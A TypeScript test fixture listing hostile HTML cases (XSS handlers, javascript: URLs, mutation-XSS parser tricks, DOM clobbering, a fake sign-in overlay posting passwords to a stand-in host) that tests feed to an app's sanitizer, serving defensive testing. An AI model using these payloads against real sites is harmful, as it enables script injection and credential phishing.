// Server HTML that tries to run a script, cover the app's bars, submit a form or navigate the
// app. The unit tests and the browser tests render every case and check that none succeeds.
// A script that runs sets window.injected; every case keeps the texts listed in `kept`.

export interface HostileHtml {
  /**
   * Says what the markup attempts, not what should come of it. No two cases share a name, so a
   * name picks out one case when a test reports it. Keep it that way when adding one: several
   * cases differ only in a detail, such as a plain javascript: link and the same link hidden by
   * entities and a tab.
   */
  readonly name: string;
  /**
   * Raw markup, to be kept character for character. Several cases depend on how an HTML parser
   * repairs broken input: the MathML one ends inside an unclosed style element, and the noscript
   * one closes its element in the middle of a title attribute. Balancing the tags, quoting the
   * attributes or running a formatter over the string would turn such a case into ordinary HTML
   * that no longer tests anything. The relative addresses resolve against the page that renders
   * them.
   */
  readonly html: string;
  /**
   * Guards the other side: dropping the whole input would run no script either, so the harmless
   * text around the hostile part must survive. The texts stand in document order, and each case
   * has at least one. The list is not everything a reader might see: "Tap" in the SVG link, "Ghi
   * chú" in the text area and the alt text of the mapped picture are left out, so a test should
   * look for these texts rather than compare the full content.
   */
  readonly kept: readonly string[];
}

/**
 * Builds the statement that betrays a script: run("link") gives window.injected='link', so the
 * value left behind names the spot that ran. Marks differ even within one case, as with poster,
 * video and source on the video element. The mark goes in unescaped and the result also stands in
 * unquoted attributes, so it must hold no space, quote or angle bracket. In the iframe cases
 * "parent." is put in front, since a frame has its own window and the flag would otherwise be set
 * where the page does not see it.
 */
const run = (mark: string) => `window.injected='${mark}'`;

/** An address outside the app that nothing may reach (the .invalid domain never resolves). */
export const elsewhere = "https://elsewhere.invalid";

/**
 * Looking at window.injected alone does not cover this list. The sign-in form, the cover and the
 * relative link contain no script; they show by posting, by lying over the app or by changing the
 * address, which is why two cases carry ?navigated=meta and ?navigated=link. Some need an action:
 * an onclick handler or a javascript: link does nothing until pressed, while the open details
 * fires its toggle by itself. Cases that borrow the app's ids and classes, such as "route", which
 * currentScreen() searches for, must follow when those are renamed.
 */
export const hostileHtml: readonly HostileHtml[] = [
  // Scripts and handlers
  {
    name: "a script element",
    html: `<p>Before</p><script>${run("script")}</script><p>After</p>`,
    kept: ["Before", "After"],
  },
  {
    name: "an onerror handler",
    html: `<p>Before</p><img src="missing.png" onerror="${run("onerror")}"><p>After</p>`,
    kept: ["Before", "After"],
  },
  {
    name: "an onclick handler",
    html: `<p onclick="${run("onclick")}">Before</p><p>After</p>`,
    kept: ["Before", "After"],
  },
  {
    name: "a body onload handler",
    html: `<body onload="${run("body")}"><p>Before</p></body>`,
    kept: ["Before"],
  },
  {
    name: "a toggle handler on an open details",
    html: `<details open ontoggle="${run("toggle")}"><summary>Before</summary>After</details>`,
    kept: ["Before", "After"],
  },
  // SVG and MathML namespaces
  {
    name: "an inline SVG script",
    html: `<p>Before</p><svg><script>${run("svg-script")}</script></svg><p>After</p>`,
    kept: ["Before", "After"],
  },
  {
    name: "an SVG onload handler",
    html: `<p>Before</p><svg onload="${run("svg-onload")}"><circle r="40"></circle></svg>`,
    kept: ["Before"],
  },
  {
    name: "an SVG animation that turns a link into javascript:",
    html: `<p>Before</p><svg><a><animate attributeName="href" values="javascript:${run("animate")}"></animate><text y="20">Tap</text></a></svg>`,
    kept: ["Before"],
  },
  {
    name: "a MathML style hiding an image handler",
    html: `<p>Before</p><math><mtext><table><mglyph><style><img src=x onerror="${run("mathml")}">`,
    kept: ["Before"],
  },
  // Mutation XSS: markup that parses differently the second time
  {
    name: "a noscript closed inside an attribute",
    html: `<p>Before</p><noscript><p title="</noscript><img src=x onerror=${run("noscript")}>"></noscript>`,
    kept: ["Before"],
  },
  {
    name: "an SVG style closed inside an attribute",
    html: `<p>Before</p><svg></p><style><a id="</style><img src=1 onerror=${run("svg-style")}>">`,
    kept: ["Before"],
  },
  {
    name: "nested forms around MathML",
    html: `<p>Before</p><form><math><mtext></form><form><mglyph><style></math><img src onerror=${run("form-math")}>`,
    kept: ["Before"],
  },
  {
    name: "a comment that closes at once",
    html: `<p>Before</p><!--><img src=x onerror=${run("comment")}>--><p>After</p>`,
    kept: ["Before", "After"],
  },
  {
    name: "a template",
    html: `<p>Before</p><template><img src=x onerror=${run("template")}></template><p>After</p>`,
    kept: ["Before", "After"],
  },
  // Addresses that run code
  {
    name: "a javascript: link",
    html: `<p><a href="javascript:${run("link")}">Before</a></p><p>After</p>`,
    kept: ["Before", "After"],
  },
  {
    name: "a javascript: link hidden by entities and a tab",
    html: `<p><a href="&#106;ava&#x09;script&colon;${run("entity-link")}">Before</a></p>`,
    kept: ["Before"],
  },
  {
    name: "a vbscript: and a data: link",
    html: `<a href="vbscript:msgbox(1)">Before</a> <a href="data:text/html,<script>${run("data-link")}</script>">After</a>`,
    kept: ["Before", "After"],
  },
  {
    name: "a data: image holding an SVG script",
    html: `<p>Before</p><img alt="pic" src="data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload='${run("data-img")}'/>">`,
    kept: ["Before"],
  },
  {
    name: "javascript: addresses on a video",
    html: `<p>Before</p><video poster="javascript:${run("poster")}" src="javascript:${run("video")}"><source src="javascript:${run("source")}"></video>`,
    kept: ["Before"],
  },
  // Other documents inside the page
  {
    name: "an iframe srcdoc",
    html: `<p>Before</p><iframe srcdoc="<script>parent.${run("srcdoc")}</script>"></iframe><p>After</p>`,
    kept: ["Before", "After"],
  },
  {
    name: "an iframe with a javascript: address",
    html: `<p>Before</p><iframe src="javascript:parent.${run("iframe")}"></iframe>`,
    kept: ["Before"],
  },
  {
    name: "an object and an embed",
    html: `<p>Before</p><object data="javascript:${run("object")}"></object><embed src="javascript:${run("embed")}">`,
    kept: ["Before"],
  },
  {
    name: "a meta refresh",
    html: `<meta http-equiv="refresh" content="0;url=/?navigated=meta"><p>Before</p>`,
    kept: ["Before"],
  },
  {
    name: "a base address for the whole app",
    html: `<base href="${elsewhere}/"><p>Before</p>`,
    kept: ["Before"],
  },
  // Style
  {
    name: "a style sheet hiding the app",
    html: "<style>body { display: none }</style><p>Before</p>",
    kept: ["Before"],
  },
  {
    name: "a linked style sheet",
    html: `<link rel="stylesheet" href="${elsewhere}/take-over.css"><p>Before</p>`,
    kept: ["Before"],
  },
  {
    name: "a style attribute with a javascript: background",
    html: `<p style="background: url('javascript:${run("css")}')">Before</p>`,
    kept: ["Before"],
  },
  // Content drawn over the app
  {
    name: "a fixed full-screen sign-in form posting elsewhere",
    html: `<div style="position: fixed; inset: 0; z-index: 99999; background: #fff"><form action="${elsewhere}/steal" method="post"><h2>Phiên đăng nhập đã hết hạn</h2><input name="username"><input name="password" type="password"><button type="submit">Đăng nhập lại</button></form></div>`,
    kept: ["Phiên đăng nhập đã hết hạn", "Đăng nhập lại"],
  },
  {
    name: "a cover placed over the title bar",
    html: `<div style="position: absolute; top: 0; left: 0; right: 0; height: 120px; z-index: 2000; background: #0096FF">ANVELO</div>`,
    kept: ["ANVELO"],
  },
  {
    name: "a sticky banner and a paragraph moved up over the bar",
    html: `<p style="position: sticky; top: 0; z-index: 5000">Before</p><p style="transform: translateY(-400px); margin-top: -400px">After</p>`,
    kept: ["Before", "After"],
  },
  {
    name: "an open dialog",
    html: "<dialog open><p>Before</p></dialog>",
    kept: ["Before"],
  },
  {
    name: "a popover and the button that shows it",
    html: `<div popover="manual" id="cover">Before</div><button popovertarget="cover" popovertargetaction="show">After</button>`,
    kept: ["Before", "After"],
  },
  // Forms and form controls
  {
    name: "a form without an action, which reloads the app",
    html: "<form><p>Before</p><button>After</button></form>",
    kept: ["Before", "After"],
  },
  {
    name: "a submit input posting elsewhere",
    html: `<form action="${elsewhere}/steal" method="post"><input name="password" type="password" value="x"><input type="submit" value="Gửi"><p>Before</p></form>`,
    kept: ["Before"],
  },
  {
    name: "an image submit button",
    html: `<form><input type="image" src="/assets/images/logo.png" alt="Gửi"></form><p>Before</p>`,
    kept: ["Before"],
  },
  {
    name: "a button that submits elsewhere on its own",
    html: `<button formaction="${elsewhere}/steal" formmethod="post" form="any">Before</button>`,
    kept: ["Before"],
  },
  {
    name: "a label for the app's own tick box, a select and a text area",
    html: `<label for="terms-checkbox">Before</label><select><option>After</option></select><textarea>Ghi chú</textarea><input autofocus onfocus="${run("autofocus")}">`,
    kept: ["Before", "After"],
  },
  // The app's own names reused
  {
    name: "the app's own class names",
    html: `<div class="MuiAppBar-root MuiAppBar-positionFixed mui-fixed centered-page route html-content">Before</div><h1 class="app-bar-title">After</h1>`,
    kept: ["Before", "After"],
  },
  {
    name: "the app's root id and a name that clobbers a global",
    html: `<div id="root"><a id="injected" name="injected" href="${elsewhere}/">Before</a></div><img name="getElementById" src="/assets/images/logo.png" alt="">`,
    kept: ["Before"],
  },
  {
    name: "an image map laying a link over a picture",
    html: `<map name="m"><area shape="rect" coords="0,0,400,800" href="javascript:${run("area")}"></map><img src="/assets/images/banner.jpg" usemap="#m" alt="Before"><p>After</p>`,
    kept: ["After"],
  },
  // Links that would take the app's own window
  {
    name: "a relative link",
    html: `<p><a href="/?navigated=link">Before</a></p>`,
    kept: ["Before"],
  },
  {
    name: "a link aimed at the app's own window",
    html: `<p><a href="${elsewhere}/" target="_self">Before</a> <a href="${elsewhere}/" target="_top">After</a></p>`,
    kept: ["Before", "After"],
  },
];
